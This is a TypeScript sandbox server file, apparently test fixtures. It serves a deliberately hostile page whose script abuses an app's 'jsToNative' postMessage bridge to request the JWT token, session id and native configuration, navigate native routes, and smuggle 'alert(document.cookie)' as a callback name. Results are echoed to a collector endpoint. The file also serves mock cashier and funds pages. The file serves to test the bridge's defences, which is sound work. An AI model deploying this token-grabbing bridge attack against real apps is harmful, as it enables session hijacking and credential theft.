/**
 * Pages that try the app's "jsToNative" bridge from outside the web package: a hostile page at "/evil/" (on
 * the app's origin, outside "/__h5/", or on a second origin such as 127.0.0.1 for localhost) asks for the
 * token, the session id and the native configuration, opens a route and forges a function name, and echoes
 * whatever it gets back to the sandbox; a deposit cashier at "/cashier/"; and the CRM edition's funds pages.
 */
import type { SandboxApp } from "../server/app";
import type { SandboxResponse } from "../server/router";

export const EVIL_PAGE_PATH = "/evil/index.html";
/** POST: one echo from a hostile page; GET: all of them; DELETE: forget them. */
export const EVIL_ECHO_PATH = "/evil/echo";
export const CASHIER_PAGE_PATH = "/cashier/";
/** The portal's fund pages the web pages jump to; the transfer page is the fund routes' own (crm-fund.ts). */
export const FUNDS_PATHS = ["/funds/deposit", "/funds/withdraw"] as const;
/** Each funds page's heading, as the portal names it. */
const FUNDS_HEADINGS: Readonly<Record<(typeof FUNDS_PATHS)[number], string>> = {
  "/funds/deposit": "Portal deposit",
  "/funds/withdraw": "Portal withdrawal",
};

const CHANNEL = "orvanta-js-bridge";

const html = (body: string): SandboxResponse => ({
  headers: { "content-type": "text/html; charset=utf-8", "cache-control": "no-store" },
  body,
});
const script = (body: string): SandboxResponse => ({
  headers: { "content-type": "text/javascript; charset=utf-8", "cache-control": "no-store" },
  body,
});

const EVIL_SCRIPT = `const CHANNEL = ${JSON.stringify(CHANNEL)};
const echo = (what) =>
  fetch(${JSON.stringify(EVIL_ECHO_PATH)}, { method: "POST", headers: { "content-type": "application/json" },
    body: JSON.stringify({ origin: location.origin, what }) });
addEventListener("message", (event) => void echo(event.data));
const send = (message) => parent.postMessage({ channel: CHANNEL, kind: "jsToNative", text: JSON.stringify(message) }, "*");
for (const action of ["jwtToken", "getAuthSessionId", "getNativeConfig"]) send({ action, function: "grab" });
send({ action: "toNative", params: { url: "/withdrawal" } });
send({ action: "toNative", params: { url: "/languageSettingPage" } });
send({ action: "getParamsEncrypt", function: "alert(document.cookie)" });
document.getElementById("state").textContent = "sent";
`;

const CASHIER_SCRIPT = `const CHANNEL = ${JSON.stringify(CHANNEL)};
const send = (message) => parent.postMessage({ channel: CHANNEL, kind: "jsToNative", text: JSON.stringify(message) }, "*");
addEventListener("message", (event) => {
  if (event.data?.channel !== CHANNEL) return;
  document.getElementById("answer").textContent = event.data.function + " " + event.data.answer;
});
document.getElementById("data").addEventListener("click", () => send({ action: "getPageData", function: "shown" }));
document.getElementById("back").addEventListener("click", () => send({ action: "onBack" }));
`;

const page = (title: string, body: string, src: string) =>
  html(`<!doctype html><html lang="en"><head><meta charset="utf-8"><title>${title}</title></head>
<body><h1>${title}</h1>${body}<script src="${src}"></script></body></html>`);

export function registerBridgePageRoutes(app: SandboxApp): void {
  const echoes: unknown[] = [];
  app.router.get(EVIL_PAGE_PATH, () => page("Hostile page", '<p id="state"></p>', "/evil/evil.js"));
  app.router.get("/evil/evil.js", () => script(EVIL_SCRIPT));
  app.router.post(EVIL_ECHO_PATH, (request) => {
    echoes.push(request.body.kind === "json" ? request.body.value : null);
    return { body: { ok: true } };
  });
  app.router.get(EVIL_ECHO_PATH, () => ({ body: { echoes } }));
  app.router.delete(EVIL_ECHO_PATH, () => {
    echoes.length = 0;
    return { body: { ok: true } };
  });
  app.router.get(CASHIER_PAGE_PATH, () =>
    page(
      "Sandbox cashier",
      '<button id="data">page data</button><button id="back">back</button><p id="answer"></p>',
      "/cashier/cashier.js",
    ),
  );
  app.router.get("/cashier/cashier.js", () => script(CASHIER_SCRIPT));
  for (const path of FUNDS_PATHS) {
    const heading = FUNDS_HEADINGS[path];
    app.router.get(path, () =>
      html(
        `<!doctype html><html lang="en"><head><meta charset="utf-8"><title>${heading}</title></head>` +
          `<body><h1>${heading}</h1></body></html>`,
      ),
    );
  }
}
